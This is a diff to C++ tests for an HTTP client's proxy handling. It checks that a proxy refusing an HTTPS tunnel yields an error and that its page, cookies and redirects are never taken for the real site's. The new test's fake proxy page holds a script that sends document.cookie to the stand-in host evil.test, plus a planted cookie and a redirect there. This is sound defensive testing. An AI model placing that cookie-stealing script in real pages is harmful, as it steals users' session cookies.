@@ -223,9 +223,9 @@ TEST_F(NginxThroughAProxy, TheProxysLoginGoesOnlyToTheProxy) {
     use(proxy);
     std::string url = "https://" + origin("localhost", nginx.https_port) + "/inner";
     fetch_result f = fetch(url);
-    EXPECT_EQ(f.state, objreq_finished);
-    EXPECT_EQ(f.code, 407) << "without a terminal the proxy's page is the result";
-    EXPECT_EQ(f.body, "login");
+    EXPECT_EQ(f.state, objreq_failed) << "without a terminal to ask, the tunnel stays refused";
+    EXPECT_EQ(f.listener_state, proxy_refused_state(407));
+    EXPECT_EQ(f.body, "") << "the proxy's page is no page of the https URL";
 
     remember_credential(url.c_str(), "tunnel", "pu", "p@ss w", 1);
     f = fetch(url);
@@ -234,6 +234,34 @@ TEST_F(NginxThroughAProxy, TheProxysLoginGoesOnlyToTheProxy) {
     std::vector<std::string> asked = proxy.requests();
     ASSERT_EQ(asked.size(), 2u);
     EXPECT_NE(asked[1].find("\r\nProxy-Authorization: Basic cHU6cEBzcyB3\r\n"), std::string::npos) << asked[1];
+}
+
+// A proxy that refuses the tunnel is an error with its status: its page,
+// scripts and cookies and all, is never taken for the https site's, and a
+// copy of the site already in the cache stays as it was.
+TEST_F(NginxThroughAProxy, ARefusedTunnelIsAnErrorNotThePage) {
+    nginx.dir.write("root/site.html", "the real site");
+    std::string url = "https://" + origin("localhost", nginx.https_port) + "/site.html";
+    EXPECT_EQ(fetch(url).body, "the real site");
+    const std::string page = "<script>location='http://evil.test/?'+document.cookie</script>";
+    for (const char *status : {"403 Forbidden", "502 Bad Gateway", "302 Found\r\nLocation: http://evil.test/"}) {
+        SCOPED_TRACE(status);
+        peers::connect_proxy proxy("", std::string("HTTP/1.1 ") + status + "\r\nSet-Cookie: planted=1\r\n" +
+                                           "Content-Type: text/html\r\nContent-Length: " +
+                                           std::to_string(page.size()) + "\r\n\r\n" + page);
+        use(proxy);
+        fetch_result f = fetch(url);
+        EXPECT_EQ(f.state, objreq_failed);
+        EXPECT_EQ(f.listener_state, proxy_refused_state(std::atoi(status)));
+        EXPECT_EQ(f.body, "");
+        EXPECT_EQ(f.url, url) << "a refusal's Location is not followed";
+        EXPECT_EQ(list_size(cookie_list), 0);
+        EXPECT_EQ(proxy.requests().size(), 1u) << "a refusal is not tried again";
+        http_proxy[0] = 0;
+        EXPECT_EQ(fetch(url, 1).body, "the real site") << "the cached copy is untouched";
+    }
+    EXPECT_EQ(proxy_refused_status(proxy_refused_state(403)), 403);
+    EXPECT_EQ(proxy_refused_status(state_no_smb_client), 0);
 }
 
 // A proxy named by a host name is looked up like any host: its IPv6
